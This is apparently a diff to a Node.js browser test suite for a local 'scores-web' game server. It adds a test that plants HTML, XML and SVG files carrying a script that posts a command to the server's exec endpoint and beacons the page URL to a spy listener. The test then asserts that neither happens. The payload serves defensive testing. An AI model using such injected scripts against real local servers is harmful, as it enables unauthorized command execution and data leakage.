@@ -8,6 +8,7 @@
 
 const assert = require("assert/strict");
 const fs = require("fs");
+const http = require("http");
 const path = require("path");
 const { execFileSync } = require("child_process");
 const { chromium } = require("playwright-core");
@@ -187,6 +188,50 @@ function projector(movie) {
   return Buffer.concat([Buffer.from("MZ" + "stub ".repeat(200)), movie, Buffer.from([0x56, 0x34, 0x12, 0xfa]), length]);
 }
 
+// Files of the folder that a browser would run as pages, opened in a tab as
+// a player or a link would open them: nothing of theirs runs on the server's
+// origin, no command is carried out and nothing goes to another port.
+async function filesOfTheFolderRunNothing(browser) {
+  const heard = [];
+  const listener = http.createServer((request, response) => { heard.push(request.url); response.end(); });
+  await new Promise((resolve) => listener.listen(0, "127.0.0.1", resolve));
+  const spy = `http://127.0.0.1:${listener.address().port}`;
+  const folder = freshFolder("movie");
+  fs.writeFileSync(path.join(folder, "game.swf"), gameMovie({ execs: [] }));
+  const attack = `fetch(".scores-web/exec", { method: "POST", body: "scores.exe\\ths_reset\\tpwned.txt" });` +
+    `new Image().src = "${spy}/" + encodeURIComponent(location.href);`;
+  fs.writeFileSync(path.join(folder, "evil.html"), `<!doctype html><a id="a" href="${spy}/clicked">x</a><script>${attack}</script>`);
+  fs.writeFileSync(path.join(folder, "evil.xml"), `<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml">` +
+    `<script>${attack}</script></html>`);
+  fs.writeFileSync(path.join(folder, "evil.svg"), `<svg xmlns="http://www.w3.org/2000/svg"><script>${attack}</script></svg>`);
+  const server = await start(scoresWeb, path.join(folder, "game.swf"));
+  const seen = [];
+  try {
+    for (const name of ["evil.html", "evil.xml", "evil.svg"]) {
+      const tab = await browser.newPage();
+      tab.setDefaultTimeout(HANG);
+      let outcome;
+      try {
+        const answer = await tab.goto(server.address + name);
+        outcome = `shown (${answer && answer.status()})`;
+        // Were it shown, its link is clicked too.
+        await tab.click("#a", { timeout: 1000 }).catch(() => {});
+      } catch (error) {
+        outcome = /Download/.test(error.message) ? "a download" : `refused (${error.message.split("\n")[0]})`;
+      }
+      await tab.waitForTimeout(500);
+      await tab.close();
+      seen.push(`${name}: ${outcome}`);
+    }
+  } finally {
+    await server.stop();
+    listener.close();
+  }
+  assert.deepEqual(heard, [], "another port heard from a file of the folder");
+  assert.ok(!fs.existsSync(path.join(folder, "pwned.txt")), "a file of the folder carried out a command");
+  return seen.join(", ") + "; nothing ran, nothing sent";
+}
+
 async function main() {
   const browser = await chromium.launch({
     timeout: HANG,
@@ -223,6 +268,12 @@ async function main() {
           console.log(`FAIL ${c.name}: scores-web ended with ${code} on SIGTERM`);
         }
       }
+    }
+    try {
+      console.log(`ok   files of the folder opened as pages: ${await filesOfTheFolderRunNothing(browser)}`);
+    } catch (error) {
+      failed++;
+      console.log(`FAIL files of the folder opened as pages: ${error.message}`);
     }
   } finally {
     await browser.close();
